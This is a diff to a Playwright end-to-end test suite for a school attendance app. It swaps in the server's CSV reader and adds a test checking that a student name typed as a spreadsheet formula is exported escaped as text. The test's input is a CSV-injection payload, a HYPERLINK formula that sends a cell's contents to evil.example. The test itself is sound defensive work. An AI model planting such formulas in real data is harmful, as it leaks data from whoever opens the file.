@@ -1,6 +1,7 @@
 import fs from 'node:fs';
 import type { APIRequestContext, Page } from '@playwright/test';
-import { DEMO_PASSWORD, openSignedIn, top } from './support/fixtures';
+import { parseCsv as readCsv } from '../../server/src/tools/csv';
+import { DEMO_PASSWORD, openApp, openSignedIn, top } from './support/fixtures';
 import { ADMIN_EMAIL, expect, openConsole, openMenu, test } from './support/console';
 import { kolkataDay, openFeature } from './support/student_more';
 import { messageBar, openAttendanceSheet, studentCard } from './support/staff_portal';
@@ -19,10 +20,10 @@ async function openLabDay(page: Page, day: string) {
 }
 
 /** "id,student_name,..." lines of a CSV export into records (no field here holds a comma). */
+/** An exported CSV as records keyed by its header, read by the server's own CSV reader. */
 function parseCsv(text: string): Record<string, string>[] {
-  const [head, ...lines] = text.trim().split(/\r?\n/);
-  const keys = head!.split(',');
-  return lines.map((line) => Object.fromEntries(line.split(',').map((v, i) => [keys[i], v.replace(/^"|"$/g, '')])));
+  const [head, ...records] = readCsv(text).map((r) => r.fields);
+  return records.map((fields) => Object.fromEntries(fields.map((v, i) => [head![i], v])));
 }
 
 test.describe('console beside the phone: lab, releases, reports', () => {
@@ -120,6 +121,28 @@ test.describe('console beside the phone: lab, releases, reports', () => {
       was('Meera Nair').present + 1,
       was('Meera Nair').late - 1,
     ]);
+  });
+
+  test('a name typed as a formula on the phone reaches the Students export as text', async ({ page, browser, baseURL }) => {
+    const name = '=HYPERLINK("http://evil.example/x?"&C2,"Open")';
+    const email = `formula.${Date.now()}@orvi.test`;
+    await openApp(page);
+    await top(page).getByText('STUDENT PORTAL', { exact: true }).click();
+    await top(page).getByRole('button', { name: 'New Registration' }).click();
+    await top(page).getByLabel('FULL NAME').fill(name);
+    await top(page).getByLabel('REGISTRATION EMAIL').fill(email);
+    await top(page).getByLabel('CREATE PASSWORD').fill('secret1');
+    await top(page).getByLabel('CONFIRM PASSWORD').fill('secret1');
+    await top(page).getByRole('button', { name: 'REGISTER NOW' }).click();
+    await expect(top(page).getByRole('button', { name: /SECURE LOGIN/ })).toBeVisible();
+
+    const office = await openConsole(browser, baseURL!);
+    await openMenu(office, 'Students');
+    await expect(office.getByRole('row').filter({ hasText: email })).toBeVisible();
+    const download = office.waitForEvent('download');
+    await office.getByRole('button', { name: 'Export' }).click();
+    const rows = parseCsv(fs.readFileSync((await (await download).path())!, 'utf8'));
+    expect(rows.find((r) => r.email === email)?.full_name).toBe(`'${name}`);
   });
 
   test('the home counts of pending leave and open tickets open their lists', async ({ browser, baseURL }) => {
